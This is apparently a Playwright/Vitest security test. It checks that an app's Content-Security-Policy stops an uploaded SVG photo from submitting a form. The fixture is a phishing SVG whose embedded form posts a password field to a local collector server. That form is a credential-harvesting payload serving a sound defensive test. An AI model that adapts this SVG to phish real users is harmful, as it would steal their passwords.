// An imported SVG photo is a document of the app's origin when opened on its own
// address: a form inside a <foreignObject> could ask for a password there and
// post it elsewhere. The photo's policy lets it submit nothing.
import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { SVG_CSP } from '../../server/photo-route';
import { serverAndBrowser } from './session';

const env = serverAndBrowser();

let receiver: Server;
let receiverUrl: string;
/** what reached the form's address */
let posted: string[];
beforeAll(async () => {
  posted = [];
  receiver = createServer((req, res) => {
    let body = '';
    req.on('data', (c: Buffer) => {
      body += c.toString();
    });
    req.on('end', () => {
      // the page a submission lands on asks for its icon too
      if (req.url === '/collect') posted.push(`${req.method} ${body}`);
      res.end('got it');
    });
  });
  await new Promise<void>((resolve) => receiver.listen(0, '127.0.0.1', resolve));
  receiverUrl = `http://127.0.0.1:${(receiver.address() as AddressInfo).port}/collect`;
});
afterAll(async () => {
  await new Promise((resolve) => receiver.close(resolve));
});

const phishingSvg = () => `<svg xmlns="http://www.w3.org/2000/svg" width="360" height="300">
  <foreignObject width="360" height="300">
    <form xmlns="http://www.w3.org/1999/xhtml" method="post" action="${receiverUrl}">
      <input name="password" type="password" value="typed-secret"/>
      <button type="submit">Sign in again</button>
    </form>
  </foreignObject>
</svg>`;

/** Serves the same SVG from another origin, without any policy: the form there does submit. */
async function unprotectedCopy(): Promise<{ url: string; close(): Promise<void> }> {
  const server = createServer((_req, res) => {
    res.setHeader('Content-Type', 'image/svg+xml');
    res.end(phishingSvg());
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/photo.svg`,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

async function submit(page: Page, url: string) {
  const response = await page.goto(url);
  await page.getByRole('button', { name: 'Sign in again' }).click();
  return response;
}

describe('an SVG photo holding a form', () => {
  it('submits where no policy stops it (the fixture works)', async () => {
    const copy = await unprotectedCopy();
    const page = await env.browser.newPage();
    try {
      await submit(page, copy.url);
      await expect.poll(() => posted).toEqual(['POST password=typed-secret']);
    } finally {
      posted.length = 0;
      await page.close();
      await copy.close();
    }
  });

  it('submits nothing when opened at its address on the directory server', async () => {
    const folder = join(env.server.dataDir, 'photos', 'uploads', 'members');
    mkdirSync(folder, { recursive: true });
    writeFileSync(join(folder, 'phishing.svg'), phishingSvg());
    const page = await env.browser.newPage();
    const blocked: string[] = [];
    page.on('console', (m) => {
      if (/Blocked form submission|form-action/.test(m.text())) blocked.push(m.text());
    });
    try {
      const response = await submit(page, `${env.server.url}/admin/uploads/members/phishing.svg`);
      expect(response?.headers()['content-security-policy']).toBe(SVG_CSP);
      // the browser says it refused the submission; by then a submission would have gone out
      await expect.poll(() => blocked.length).toBeGreaterThan(0);
      expect(posted).toEqual([]);
      expect(page.url()).toBe(`${env.server.url}/admin/uploads/members/phishing.svg`);
    } finally {
      await page.close();
    }
  });
});
